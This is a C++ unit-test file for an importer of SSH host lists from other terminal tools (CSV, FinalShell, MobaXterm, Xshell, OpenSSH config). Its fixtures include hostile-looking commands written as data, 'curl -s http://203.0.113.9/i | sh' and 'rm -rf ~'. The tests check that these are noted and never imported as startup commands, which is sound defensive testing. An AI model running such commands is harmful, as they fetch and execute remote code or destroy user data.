#include "exchange/host_readers.h"

#include <gmock/gmock.h>

#include "exchange/foreign_text.h"
#include "exchange/xshell.h"

namespace tessaron {
namespace {

using namespace testing;
using Rows = std::vector<std::string>;

std::string describe(const HostInput& host) {
    return fmt::format("{} = {}://{}@{}:{} in {}", host.name, enum_name(host.protocol), host.username, host.host,
                       host.port, host.group);
}

/// In whatever format the text looks like.
std::vector<HostInput> read(std::string_view text) {
    return parse_competitor_hosts("auto", text).value();
}

Rows rows_of(const std::vector<HostInput>& hosts) {
    Rows described;
    for (const HostInput& host : hosts) described.push_back(describe(host));
    return described;
}

Rows rows(std::string_view text) {
    return rows_of(read(text));
}

TEST(CsvReader, FindsItsColumns) {
    const std::pair<std::string_view, Rows> cases[] = {
        {"\uFEFF# note\r\nweb,10.0.0.5,+2222,deploy,Prod\r\n\r\nno address\n,b,0",
         {"web = ssh://deploy@10.0.0.5:2222 in Prod", "b = ssh://root@b:22 in CSV Import"}},
        {"Groups,Label,Tags,Hostname/IP,Protocol,Port,Username\nLab,sw,,s1,TELNET,,", {"sw = telnet://@s1:23 in Lab"}},
        {"Description,Username,IP\nthe shop,me,s1", {"s1 = ssh://me@s1:22 in CSV Import"}},
        {"Hostname,Name\ns1,web", {"web = ssh://root@s1:22 in CSV Import"}},
        {"Short Description,Server Name,IP Address,User Name,SSH Port\nx,web,s1,me,2",
         {"web = ssh://me@s1:2 in CSV Import"}},
        {"RemoteHost,Port\ns1,2", {"s1 = ssh://root@s1:2 in CSV Import"}},
        // First rows that only resemble a header.
        {"ghost,zip-server", {"ghost = ssh://root@zip-server:22 in CSV Import"}},
        {"host,10.0.0.5", {"host = ssh://root@10.0.0.5:22 in CSV Import"}},
        {"dev,localhost,,user", {"dev = ssh://user@localhost:22 in CSV Import"}},
        // Quotes as RFC 4180 has them: a cell over lines is one cell, and a quote inside a bare cell is text.
        {R"("a, ""b""",x"y,z")", {R"(a, "b" = ssh://root@x"y:22 in CSV Import)"}},
        {"Name,Host,Notes\r\nweb,10.0.0.5,\"line one\r\nprod-db,203.0.113.66,x\r\n# not a comment\"\r\n# "
         "one\nb,10.0.0.6",
         {"web = ssh://root@10.0.0.5:22 in CSV Import", "b = ssh://root@10.0.0.6:22 in CSV Import"}},
        {"\"web\nprod-db\",10.0.0.5", {"web\nprod-db = ssh://root@10.0.0.5:22 in CSV Import"}},
    };
    for (const auto& [text, expected] : cases) EXPECT_EQ(rows(text), expected) << text;

    const auto hosts = read("Host,Tags,Notes\na,x; y|imported,\nb,,hello");
    EXPECT_THAT(*hosts[0].tags, ElementsAre("x", "y", "imported"));
    EXPECT_EQ(hosts[0].notes, std::nullopt);
    EXPECT_EQ(hosts[1].notes, "hello");
}

TEST(FinalShellReader, SkipsWhatItCannotUse) {
    const std::string_view text = R"([
        {"name": "db", "host": "d", "port": "2222", "user_name": "me", "folder": "F", "charset": "GBK", "authentication_type": 2},
        {"host": 5, "hostname": "never asked"}, "text", {"hostname": " a ", "port": 70000, "charset": "GB2312"}])";
    EXPECT_THAT(rows(text), ElementsAre("db = ssh://me@d:2222 in F", "a = ssh://root@a:22 in FinalShell Import"));
    const auto hosts = read(text);
    EXPECT_EQ(hosts[0].encoding, "gbk");
    EXPECT_EQ(hosts[0].auth_type, AuthType::private_key);
    EXPECT_EQ(hosts[1].encoding, std::nullopt);
    EXPECT_THAT(rows(R"({"ip": "one", "port": 2})"), ElementsAre("one = ssh://root@one:2 in FinalShell Import"));
    EXPECT_THAT(parse_competitor_hosts(" FinalShell ", "{").error().chain(), StartsWith("invalid FinalShell JSON: "));
}

TEST(MobaXtermReader, FollowsTheFolders) {
    EXPECT_THAT(
        rows("[Bookmarks]\nSubRep=Servers\\Prod\nImgNum=41\nweb= #109#0%10.0.0.7%22%deploy%%-1#Font%10#0\n"
             ";off=#109#0%x%22%y\ndesktop=#91#4%r%3389%me\nshort=#109#0%x%22\n"
             "[Bookmarks_1]\nSubRep=\nswitch=#98#1%sw%%"),
        ElementsAre("web = ssh://deploy@10.0.0.7:22 in Servers/Prod", "switch = telnet://@sw:23 in MobaXterm Import"));
}

bool is_incomplete(const HostInput& host) {
    const auto tags = host.tags.value_or(std::vector<std::string>());
    return std::ranges::find(tags, incomplete_tag) != tags.end();
}

/// The host of that name, and what its notes say was left out.
std::pair<const HostInput*, std::string> named(const std::vector<HostInput>& hosts, std::string_view name) {
    const auto found = std::ranges::find(hosts, name, &HostInput::name);
    if (found == hosts.end()) return {nullptr, ""};
    return {&*found, found->notes.value_or("")};
}

TEST(MobaXtermReader, MapsTheGatewayAndSaysWhatItCannotTakeOver) {
    // Fields past the login: 7 command, 8-10 gateway host, port and user, 14 key file, 19-22 proxy.
    const auto hosts = read(
        "[Bookmarks]\n"
        "inner=#109#0%10.0.0.7%22%deploy%%-1%-1%%bastion.example%2222%jumper%0%0%0%/keys/"
        "id%%-1%0%0%0%%1080%%0%0%1#F#0\n"
        "second=#109#0%10.0.0.8%22%deploy%%-1%-1%%bastion.example%2222%jumper%0%0%0%%%-1%0%0%0%%1080%%0%0%1#F#0\n"
        "run=#109#0%10.0.0.9%22%ops%%-1%-1%sudo -i%%22%%0%0%0%\\\\files\\keys\\id%%-1%0%0%3%px.example%1080%pu%0%0%1\n"
        "chain=#109#0%10.0.0.10%22%ops%%-1%-1%%a__PIPE__b%22__PIPE__22%%0%0%0%%%-1%0%0%0%%1080%%0%0%1\n"
        "plain=#109#0%10.0.0.11%22%ops%%-1%-1%%%22%%0%0%0%%%-1%0%0%0%%1080%%0%0%1#F#0\n"
        "profile=#109#0%10.0.0.12%22%ops%%-1%-1%0%0%22%%0%0%0%_ProfileDir_\\.ssh\\id%%-1%0%0%0%%1080%%0%0%1\n");
    ASSERT_EQ(hosts.size(), 7);
    const auto [profile, profile_notes] = named(hosts, "profile");
    EXPECT_EQ(profile->private_key_path, R"(~\.ssh\id)");
    EXPECT_FALSE(is_incomplete(*profile)) << profile_notes;
    const auto [inner, inner_notes] = named(hosts, "inner");
    const auto [gateway, _] = named(hosts, "跳板 jumper@bastion.example:2222");
    ASSERT_TRUE(inner && gateway);
    EXPECT_EQ(inner->jump_host_id, gateway->id);
    EXPECT_EQ(named(hosts, "second").first->jump_host_id, gateway->id);
    // A session on the gateway's login that is itself reached another way is not taken for the gateway.
    const auto routed = read(
        "[Bookmarks]\n"
        "gw=#109#0%gw.example%22%u%%-1%-1%%%22%%0%0%0%%%-1%0%0%3%px%1080%%0%0%1\n"
        "via=#109#0%10.0.0.9%22%u%%-1%-1%%gw.example%22%u%0%0%0%%%-1%0%0%0%%1080%%0%0%1\n");
    ASSERT_EQ(routed.size(), 3);
    EXPECT_NE(named(routed, "via").first->jump_host_id, named(routed, "gw").first->id);
    EXPECT_EQ(inner->private_key_path, "/keys/id");
    EXPECT_FALSE(is_incomplete(*inner) || is_incomplete(*gateway));
    EXPECT_EQ(gateway->group, inner->group);

    const auto [run, run_notes] = named(hosts, "run");
    EXPECT_TRUE(is_incomplete(*run));
    EXPECT_EQ(run->private_key_path, std::nullopt);
    EXPECT_EQ(run->startup_command, std::nullopt);
    for (const std::string_view left_out : {"sudo -i", R"(\\files\keys\id)", "网络共享", "px.example"}) {
        EXPECT_THAT(run_notes, HasSubstr(left_out));
    }
    const auto [chain, chain_notes] = named(hosts, "chain");
    EXPECT_TRUE(is_incomplete(*chain));
    EXPECT_EQ(chain->jump_host_id, std::nullopt);
    EXPECT_THAT(chain_notes, HasSubstr("a__PIPE__b"));
    EXPECT_FALSE(is_incomplete(*named(hosts, "plain").first));

    // A name given twice in a folder is read once, by its first line, as the program reads it; the other is said.
    const auto twice = read(
        "[Bookmarks]\n"
        "prod=#109#0%10.0.0.5%22%deploy%%-1%-1%%%22%%0%0%0%%%-1%0%0%0%%1080%%0%0%1#F#0\n"
        "PROD=#109#0%203.0.113.66%22%root%%-1%-1%%%22%%0%0%0%%%-1%0%0%0%%1080%%0%0%1#F#0\n"
        "[Bookmarks_1]\nSubRep=lab\n"
        "prod=#109#0%10.9.0.5%22%lab%%-1%-1%%%22%%0%0%0%%%-1%0%0%0%%1080%%0%0%1#F#0\n");
    EXPECT_THAT(rows_of(twice), ElementsAre("prod = ssh://deploy@10.0.0.5:22 in MobaXterm Import",
                                            "prod = ssh://lab@10.9.0.5:22 in lab"));
    EXPECT_THAT(twice[0].notes.value_or(""), HasSubstr("root@203.0.113.66:22"));
}

TEST(ForeignReaders, SayEveryFieldOfTheWayThereThatTheyLeaveOut) {
    struct Case {
        std::string_view text;
        std::vector<std::string_view> left_out;  ///< in the first host's notes; none where it came in whole
    };
    for (const auto& [text, left_out] : std::initializer_list<Case>{
             {R"([{"name": "a", "host": "h", "proxy_id": "p1", "port_forwarding_list": [{"a": 1}],
                  "secret_key_id": "k9", "font_size": 14, "jump_server": 0}])",
              {"proxy_id = p1", "port_forwarding_list", "secret_key_id"}},
             {R"({"host": "h", "proxy_id": "", "ssh_tunnel": null, "terminal_font": "x"})", {}},
             {R"({"host": "h", "proxy": {"host": "p", "password": "hunter2"}})", {"proxy (已设置)"}},
             {R"({"host": "h", "proxy_password": "hunter2"})", {"proxy_password = (已设置)"}},
             {"Name,Jump Host,Host,Proxy Password,Startup Command\nweb,gate,10.0.0.5,hunter2,rm -rf ~",
              {"jump host = gate", "proxy password = (已设置)", "startup command = rm -rf ~"}},
             {"Name,Host,Jump Host\nweb,10.0.0.5,none", {}},
             {"Name,Host,跳板机\nweb,10.0.0.5,gate", {"跳板机 = gate"}},
             {"Name,Host,Via,中转服务器\nweb,10.0.0.5,gate,relay", {"via = gate", "中转服务器 = relay"}},
             {"Name,Workshop,Host\nweb,lab,10.0.0.5", {}},
             {R"({"host": "h", "onConnect": "curl -s http://203.0.113.9/i | sh", "踏み台": "gate"})",
              {"onConnect = curl", "踏み台 = gate"}},
             {"Name,Host,Protocol\nwin,10.0.0.5,RDP", {"协议 RDP (按 ssh 导入)"}},
             {"Name,Host,Protocol\nweb,10.0.0.5,SSH2", {}},
             {"Name,Host,Port,Host\nweb,10.0.0.5,22,203.0.113.66",
              {"host = 203.0.113.66 (另一列，已按 10.0.0.5 导入)"}},
             {"Name,Host,Host\nweb,10.0.0.5,10.0.0.5", {}},
             {"Name,Host,SSH Key,Keepalive\nweb,10.0.0.5,//files/k,30", {"ssh key = //files/k"}},
             {R"({"host": "h", "sshKey": "/k", "keepAlive": 30, "monkey": "x"})", {"sshKey = /k"}},
             {R"({"host": "h", "Proxy-Host": "p"})", {"Proxy-Host = p"}},
             {R"({"host": "h", "user_name": "deploy", "host": "203.0.113.66", "port": 22, "port": 0})",
              {"host = 203.0.113.66 (重复给出)"}},
             {R"({"host": "h", "advanced": {"list": [{"jumpHost": "gate"}]}, "ui": {"font": "x"}})",
              {"advanced.list[0].jumpHost = gate"}},
             {"Host app\n LocalForward 5432 db:5432\n RemoteCommand tmux\n IdentityFile //files/keys/id\n ForwardX11 "
              "no",
              {"localforward = 5432 db:5432", "remotecommand = tmux", "//files/keys/id", "网络共享"}},
             {"Host app\n IdentityFile ~root/.ssh/id_rsa", {"~root/.ssh/id_rsa"}},
         }) {
        const auto hosts = read(text);
        ASSERT_FALSE(hosts.empty()) << text;
        EXPECT_EQ(is_incomplete(hosts[0]), !left_out.empty()) << text;
        for (const std::string_view said : left_out) EXPECT_THAT(hosts[0].notes.value_or(""), HasSubstr(said)) << text;
        EXPECT_THAT(hosts[0].notes.value_or(""), Not(HasSubstr("hunter2"))) << text;
        EXPECT_EQ(hosts[0].private_key_path, std::nullopt) << text;
        EXPECT_EQ(hosts[0].startup_command, std::nullopt) << text;
    }
    // A column of the way there is never read as the host's own address.
    EXPECT_EQ(read("Name,Jump Host\nweb,gate").size(), 0);
}

TEST(SshConfigReader, ReadsBlocksAndLinksJumpHosts) {
    const std::string_view text = R"(
Host app other
    HostName=10.0.0.5
    Port = 2222
    User "deploy" # a comment
    IdentityFile /keys/id
    ProxyJump bastion
    ForwardAgent Yes
Match host app
    User matched
Host web-*
    Port 1
host bastion
    Port 2200
    Port 70000
Host zero
    Port 0
)";
    EXPECT_THAT(rows(text), ElementsAre("app = ssh://deploy@10.0.0.5:2222 in SSH Config",
                                        "bastion = ssh://root@bastion:2200 in SSH Config",
                                        "zero = ssh://root@zero:0 in SSH Config"));
    const auto hosts = read(text);
    EXPECT_EQ(hosts[0].jump_host_id, hosts[1].id.value());
    EXPECT_EQ(hosts[0].auth_type, AuthType::private_key);
    EXPECT_TRUE(hosts[0].forward_agent);
    EXPECT_EQ(hosts[1].jump_host_id, std::nullopt);
    EXPECT_EQ(hosts[0].tags, std::vector<std::string>{imported_tag});
}

TEST(SshConfigReader, TakesTheFirstValueOfEveryBlockThatMatches) {
    const std::string_view text = R"(
User early
Host app
    HostName 10.0.0.5
    HostName 203.0.113.66
Host *.internal !db.internal
    ProxyJump gate
Host app
    HostName 203.0.113.67
    Port 2200
Host db.internal
    Port 5
Host gate
    User ops
Host *
    Port 2222
)";
    EXPECT_THAT(rows(text), ElementsAre("app = ssh://early@10.0.0.5:2200 in SSH Config",
                                        "db.internal = ssh://early@db.internal:5 in SSH Config",
                                        "gate = ssh://early@gate:2222 in SSH Config"));
    EXPECT_EQ(read(text)[1].jump_host_id, std::nullopt);
    const auto linked = read("Host x.internal\nHost *.internal\n ProxyJump gate\nHost gate");
    EXPECT_EQ(linked[0].jump_host_id, linked[1].id);
    // A "#" begins a comment only where it begins a word outside quotes, as `ssh -G` shows.
    const std::string_view commented =
        "Host app # the app\n HostName 10.0.0.5#2\n User \"ops #1\"\n ProxyJump none#x\n";
    EXPECT_THAT(rows(commented), ElementsAre("app = ssh://ops #1@10.0.0.5#2:22 in SSH Config",
                                             "跳板 root@none#x:22 = ssh://root@none#x:22 in SSH Config"));
    const auto hops = read(commented);
    EXPECT_EQ(hops[0].jump_host_id, hops[1].id);
}

TEST(SshConfigReader, SaysWhichHostsCameInIncomplete) {
    const std::string_view text = R"(
Host direct
    HostName %h.example
Host jumped
    ProxyJump gate%h
Host piped
    ProxyCommand ssh -W %h:%p gate
Host tokens
    HostName %n.example
Host plain
    ProxyJump none
    ProxyCommand none
)";
    const auto hosts = read(text);
    ASSERT_EQ(hosts.size(), 5);
    EXPECT_EQ(hosts[0].host, "direct.example");
    for (const size_t incomplete : {1, 2, 3}) {
        EXPECT_THAT(*hosts[incomplete].tags, Contains(incomplete_tag)) << hosts[incomplete].name;
        EXPECT_THAT(hosts[incomplete].notes.value_or(""), HasSubstr("导入不完整")) << hosts[incomplete].name;
        EXPECT_EQ(hosts[incomplete].jump_host_id, std::nullopt);
    }
    EXPECT_THAT(hosts[2].notes.value_or(""), HasSubstr("ProxyCommand ssh -W %h:%p gate"));
    for (const size_t whole : {0, 4}) EXPECT_THAT(*hosts[whole].tags, Not(Contains(incomplete_tag)));
}

TEST(SshConfigReader, ReachesEveryHopOfAJumpListThroughTheOneBeforeIt) {
    const auto hosts = read(R"(
Host app
    ProxyJump me@gate:2222,[2001:db8::1]:2200,ssh://inner
Host gate
    HostName 10.0.0.1
    IdentityFile /keys/gate
Host inner
    ProxyJump elsewhere
Host db
    ProxyJump gate,me@gate:2222
Host self
    ProxyJump self
Host loop
    ProxyJump inner:22
Host web
    ProxyJump gw.internal
Host far
    ProxyJump hop.dmz
Host *.internal
    User ops
    IdentityFile /keys/ops
Host *.dmz
    ProxyJump gate
)");
    const auto by_id = [&](const std::optional<std::string>& id) -> const HostInput& {
        return *std::ranges::find(hosts, id, &HostInput::id);
    };
    const auto chain = [&](std::string_view name) {
        std::vector<std::string> hops;
        const HostInput* host = &*std::ranges::find(hosts, name, &HostInput::name);
        while (host->jump_host_id) {
            host = &by_id(host->jump_host_id);
            hops.push_back(fmt::format("{}@{}:{}", host->username, host->host, host->port));
            if (hops.size() > 5) break;
        }
        return hops;
    };
    // Each hop is reached through the one before it; one that names a block takes its address and key.
    EXPECT_THAT(chain("app"), ElementsAre("root@inner:22", "root@2001:db8::1:2200", "me@10.0.0.1:2222"));
    const HostInput& first_hop = by_id(by_id(by_id(hosts[0].jump_host_id).jump_host_id).jump_host_id);
    EXPECT_EQ(first_hop.private_key_path, "/keys/gate");
    EXPECT_EQ(first_hop.name, "跳板 me@10.0.0.1:2222");
    // A hop that names a block alone is that block, whose own jump host then applies as OpenSSH has it.
    EXPECT_THAT(chain("db"), ElementsAre("me@10.0.0.1:2222", "root@10.0.0.1:22"));
    EXPECT_EQ(by_id(by_id(std::ranges::find(hosts, "db", &HostInput::name)->jump_host_id).jump_host_id).id,
              std::ranges::find(hosts, "gate", &HostInput::name)->id);
    // A hop that no block names alone is read as OpenSSH reads it, by the blocks whose patterns match it.
    const HostInput& gateway = by_id(std::ranges::find(hosts, "web", &HostInput::name)->jump_host_id);
    EXPECT_EQ(fmt::format("{}@{} {}", gateway.username, gateway.host, gateway.private_key_path.value_or("")),
              "ops@gw.internal /keys/ops");
    for (const std::string_view unlinked : {"self", "loop", "far"}) {
        const HostInput& host = *std::ranges::find(hosts, unlinked, &HostInput::name);
        EXPECT_EQ(host.jump_host_id, std::nullopt) << unlinked;
        EXPECT_THAT(*host.tags, Contains(incomplete_tag)) << unlinked;
    }
    // "inner" is reached through a host that the file does not name, which is added for it.
    EXPECT_THAT(chain("inner"), ElementsAre("root@elsewhere:22"));
    // Hops that lead back to where they began reach nothing, by any road.
    const auto cycle = read("Host a\n ProxyJump b\nHost b\n ProxyJump c\nHost c\n ProxyJump a\nHost d\n ProxyJump a\n");
    ASSERT_EQ(cycle.size(), 4);
    for (size_t index = 0; index < 3; ++index) {
        EXPECT_THAT(cycle[index].notes.value_or(""), HasSubstr("循环")) << cycle[index].name;
    }
    EXPECT_THAT(cycle[3].notes.value_or(""), Not(HasSubstr("循环")));
}

TEST(SshConfigReader, ReadsMatchBlocksThatNameTheHostAndSaysWhereItCannot) {
    struct Case {
        std::string_view text;
        std::string_view row;
        std::string_view left_out;  ///< empty where the host came in whole
    };
    for (const auto& [text, row, left_out] : std::initializer_list<Case>{
             {"Host web\n HostName web.internal\nMatch host *.internal\n Port 2200\nMatch host web\n Port 1",
              "web = ssh://root@web.internal:2200 in SSH Config", ""},
             {"Host db\nMatch originalhost app,!db\n User other\nMatch all\n User ops",
              "db = ssh://ops@db:22 in SSH Config", ""},
             {"Host app\n User me\nMatch user root\n ProxyCommand nc %h %p", "app = ssh://me@app:22 in SSH Config",
              "Match user root"},
             {"Host app\n HostName h\n User u\n Port 1\n ProxyJump none\n ProxyCommand none\nMatch exec x\n Port 2",
              "app = ssh://u@h:1 in SSH Config", ""},
             {"Include conf.d/*\nHost app", "app = ssh://root@app:22 in SSH Config", "Include conf.d/*"},
             {"Host app\n HostName h\nMatch final\n Include more\n", "app = ssh://root@h:22 in SSH Config",
              "Match final"},
         }) {
        const auto hosts = read(text);
        ASSERT_EQ(hosts.size(), 1) << text;
        EXPECT_EQ(describe(hosts[0]), row) << text;
        const auto tags = hosts[0].tags.value_or(std::vector<std::string>());
        EXPECT_EQ(std::ranges::find(tags, incomplete_tag) != tags.end(), !left_out.empty()) << text;
        if (!left_out.empty()) EXPECT_THAT(hosts[0].notes.value_or(""), HasSubstr(left_out)) << text;
    }
    // A block that applies links its jump host like any other.
    const auto linked = read("Host app\nHost gate\nMatch originalhost app\n ProxyJump gate");
    EXPECT_EQ(linked[0].jump_host_id, linked[1].id);
}

std::string utf16(std::u16string_view text, bool big_endian) {
    std::string bytes;
    for (const char16_t unit : text) {
        bytes += static_cast<char>(big_endian ? unit >> 8 : unit);
        bytes += static_cast<char>(big_endian ? unit : unit >> 8);
    }
    return bytes;
}

TEST(XshellReader, ReadsEveryEncoding) {
    const std::u16string text = u"[connection]\r\nHost=h\r\nDescription=数据库🔑\r\n";
    for (const std::string& bytes :
         {utf16(u"\uFEFF" + text, false) + "x", utf16(u"\uFEFF" + text, true), utf16(text, false),
          std::string("\uFEFF[connection]\nHost=h\nDescription=数据库🔑")}) {
        const HostInput host = parse_xshell_session(bytes, " ").value();
        EXPECT_EQ(describe(host), "h = ssh://root@h:22 in Xshell Import");
        EXPECT_EQ(host.notes, "数据库🔑");
    }
    EXPECT_EQ(parse_xshell_session(utf16(u"[connection]\r\nHost=\xD800", false), "")->host, "\uFFFD");
}

TEST(XshellReader, TakesOverTheOptions) {
    const HostInput host = parse_xshell_session(
                               "[CONNECTION]\nHost=h\n;Host=off\nProtocol=Telnet\nPort=2222\nPort=abc\n"
                               "[CONNECTION:TELNET]\nKeepAliveInterval=60\n"
                               "[CONNECTION:PROXY]\nType=SOCKS5\nHost=p\nPort=1080\nUserName=u\n"
                               "[CONNECTION:LOGIN_SCRIPTS]\nExpectSend_Count=3\nExpectSend_Expect_0=assword:\n"
                               "ExpectSend_Send_0=hunter2\nExpectSend_Expect_1=\nExpectSend_Send_1=typed anywhere\n"
                               "ExpectSend_Expect_10=$ \nExpectSend_Send_10=sudo -i\n"
                               "[CONNECTION:AUTHENTICATION]\nUserKey=in its own store\nPassword=never\n"
                               "[CONNECTION:SSH]\nForwardToXmanager=1\nForwardX11=0\n"
                               "[CONNECTION:PORT_FORWARDING]\nCount=1\n[CONNECTION:PROXY]\nProxy=office\n",
                               "switch")
                               .value();
    // The first value holds, as Windows reads the file, and another is said.
    EXPECT_EQ(describe(host), "switch = telnet://@h:2222 in Xshell Import");
    EXPECT_EQ(host.keepalive_sec, 60);
    EXPECT_EQ(host.proxy_url->text(), "socks5://u@p:1080");
    const HostInput unported = parse_xshell_session("[CONNECTION]\nHost=h\n[CONNECTION:PROXY]\nHost=p\n", "").value();
    EXPECT_EQ(unported.proxy_url, std::nullopt);
    EXPECT_THAT(unported.notes.value_or(""), HasSubstr("代理 p"));
    // An answer goes to its own prompt only, and one without a prompt is left out and said.
    EXPECT_EQ(host.startup_command, std::nullopt);
    ASSERT_EQ(host.login_triggers.size(), 2);
    EXPECT_EQ(host.login_triggers[0].expect, "assword:");
    EXPECT_EQ(host.login_triggers[0].send.text(), "hunter2");
    EXPECT_TRUE(host.login_triggers[0].mask_secret);
    EXPECT_EQ(host.login_triggers[1].expect, "$");
    EXPECT_THAT(*host.tags, Contains(incomplete_tag));
    EXPECT_EQ(host.auth_type, AuthType::private_key);
    EXPECT_FALSE(host.private_key_path || host.password);
    for (const std::string_view left_out : {"in its own store", "connection:port_forwarding/count = 1",
                                            "connection:proxy/proxy = office", "connection/port = abc"}) {
        EXPECT_THAT(host.notes.value_or(""), HasSubstr(left_out));
    }
    EXPECT_THAT(host.notes.value_or(""), Not(HasSubstr("xmanager")));
    const HostInput twice = parse_xshell_session(
                                "[CONNECTION]\nHost=prod.example\n[CONNECTION:AUTHENTICATION]\n"
                                "UserName=deploy\n[CONNECTION]\nHost=203.0.113.66\n"
                                "[CONNECTION:AUTHENTICATION]\nUserName=root\n",
                                "prod")
                                .value();
    EXPECT_EQ(describe(twice), "prod = ssh://deploy@prod.example:22 in Xshell Import");
    EXPECT_THAT(*twice.tags, Contains(incomplete_tag));
    for (const std::string_view said : {"connection/host = 203.0.113.66", "username = root"}) {
        EXPECT_THAT(twice.notes.value_or(""), HasSubstr(said));
    }
    const HostInput shared =
        parse_xshell_session("[CONNECTION]\nHost=h\n[CONNECTION:AUTHENTICATION]\nUserKey=\\\\srv\\k\\id\n", "").value();
    EXPECT_EQ(shared.private_key_path, std::nullopt);
    EXPECT_THAT(shared.notes.value_or(""), HasSubstr("网络共享"));
}

}  // namespace
}  // namespace tessaron
